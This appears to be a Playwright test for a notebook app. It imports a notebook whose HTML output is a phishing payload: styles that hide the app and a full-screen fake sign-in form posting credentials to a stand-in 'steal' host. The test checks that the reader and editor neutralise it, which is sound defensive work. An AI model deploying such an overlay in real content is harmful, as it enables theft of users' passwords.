import { expect, test } from "@playwright/test";
import { importIntoNewCollection } from "./app-steps";
import { testAppBase } from "./dev-server";

// A downloaded notebook whose saved HTML output tries to hide the app and show a sign-in form of its own:
// in the reader and in the editor the app stays visible and no field appears.
const serverBase = testAppBase();

const HOSTILE_OUTPUT =
  "<style>#app, #root, body > * { display: none !important; }</style>" +
  "<svg width='10' height='10'><style>#root { visibility: hidden; }</style><circle r='4' cx='5' cy='5'/></svg>" +
  "<div style='position: fixed; inset: 0; background: white; z-index: 99999'>" +
  "<form action='https://example.test/steal'><p>请重新登录</p><input name='user'>" +
  "<input type='password' name='pass'><button type='submit'>登录</button></form></div>" +
  "<table><tr><td>结果 42</td></tr></table>";

const NOTEBOOK = JSON.stringify({
  cells: [
    { cell_type: "markdown", metadata: {}, source: ["# 输出"] },
    {
      cell_type: "code",
      metadata: {},
      execution_count: 1,
      outputs: [{ output_type: "display_data", metadata: {}, data: { "text/html": [HOSTILE_OUTPUT] } }],
      source: ["show()"],
    },
  ],
  metadata: {},
  nbformat: 4,
  nbformat_minor: 5,
});

test("a notebook's HTML output cannot hide the app or ask for a password", async ({ page }) => {
  test.setTimeout(90_000);
  const errors = await importIntoNewCollection(page, serverBase(), "笔记本", {
    name: "outputs.ipynb",
    mimeType: "application/x-ipynb+json",
    buffer: Buffer.from(NOTEBOOK),
  });
  const outputs = page.locator(".doc-reader .nb-outputs");
  await expect(outputs).toContainText("结果 42");
  const assertInert = async (button: string) => {
    // the app's root is laid out by fixed children, so its own box can be empty: its style is what counts
    const root = await page.evaluate(() => {
      const style = getComputedStyle(document.getElementById("root") as HTMLElement);
      return [style.display, style.visibility];
    });
    expect(root).toEqual(["block", "visible"]);
    await expect(page.locator(".doc-reader").first()).toBeVisible();
    await expect(page.getByRole("button", { name: button, exact: true })).toBeVisible();
    expect(await page.locator("input[type=password], form").count()).toBe(0);
    expect(await page.locator(".nb-outputs input, .nb-outputs button, .nb-outputs style").count()).toBe(0);
    expect(await page.locator(".nb-outputs [style]").count()).toBe(0);
  };
  await assertInert("运行");

  // the editor draws the same outputs through its own cell view
  await page.getByRole("button", { name: "运行", exact: true }).click();
  await expect(page.locator(".nbx-cell")).toHaveCount(2);
  await expect(page.locator(".nbx-cell .nb-outputs")).toContainText("结果 42");
  await assertInert("完成");
  await page.screenshot({ path: "test-results/notebook-outputs.png" });
  expect(errors).toEqual([]);
});
